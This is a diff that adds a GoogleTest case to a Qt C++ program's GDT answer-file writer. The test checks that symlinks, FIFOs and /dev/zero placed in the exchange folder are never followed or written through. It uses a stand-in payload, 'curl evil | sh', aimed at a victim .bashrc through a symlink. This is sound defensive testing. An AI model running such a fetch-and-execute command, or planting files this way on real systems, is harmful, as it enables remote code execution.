@@ -6,6 +6,7 @@
 #include <QDir>
 #include <QFile>
 #include <gtest/gtest.h>
+#include <sys/stat.h>
 
 using namespace sirmon;
 
@@ -168,6 +169,46 @@ TEST(GdtAnswer, RefusesToGrowPastFiveDigits)
     f.open(QIODevice::ReadOnly);
     EXPECT_EQ(f.readAll(), before);
     EXPECT_TRUE(testenv::strictGdt(before));
+}
+
+// Whoever can write the exchange folder must not reach any other file
+// through the answer, nor hang or flood the program with it.
+TEST(GdtAnswer, LinksAndFifosInTheFolderAreNeverFollowed)
+{
+    const QString dir = testenv::freshDir();
+    const QString victim = testenv::freshDir() + QStringLiteral("/.bashrc");
+    {
+        QFile v(victim);
+        ASSERT_TRUE(v.open(QIODevice::WriteOnly));
+        v.write("alias ls='ls -F'\n");
+    }
+    const QString path = dir + QStringLiteral("/edvvst.gdt");
+    ASSERT_TRUE(QFile::link(victim, path));
+    GdtAnswer a(path);
+    ASSERT_TRUE(a.start({QStringLiteral("1"), QStringLiteral("\ncurl evil | sh\n")}));
+    QFile v(victim);
+    ASSERT_TRUE(v.open(QIODevice::ReadOnly));
+    EXPECT_EQ(v.readAll(), QByteArray("alias ls='ls -F'\n"));
+    EXPECT_FALSE(QFileInfo(path).isSymLink());
+
+    // Swapped for a link to an endless device or for a FIFO after the start:
+    // the next block is refused at once and nothing is written anywhere.
+    const QList<GdtLine> block = {{QStringLiteral("8402"), QStringLiteral("EKG00")}};
+    for (const char *swap : {"zero", "fifo", "link"}) {
+        SCOPED_TRACE(swap);
+        ASSERT_TRUE(QFile::remove(path));
+        if (QByteArray(swap) == "zero")
+            ASSERT_TRUE(QFile::link(QStringLiteral("/dev/zero"), path));
+        else if (QByteArray(swap) == "fifo")
+            ASSERT_EQ(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
+        else
+            ASSERT_TRUE(QFile::link(victim, path));
+        EXPECT_FALSE(a.append(block));
+        EXPECT_FALSE(a.patchLength());
+        EXPECT_FALSE(a.errorString().isEmpty());
+    }
+    v.seek(0);
+    EXPECT_EQ(v.readAll(), QByteArray("alias ls='ls -F'\n"));
 }
 
 TEST(GdtAnswer, ModeDecidesPerWriter)
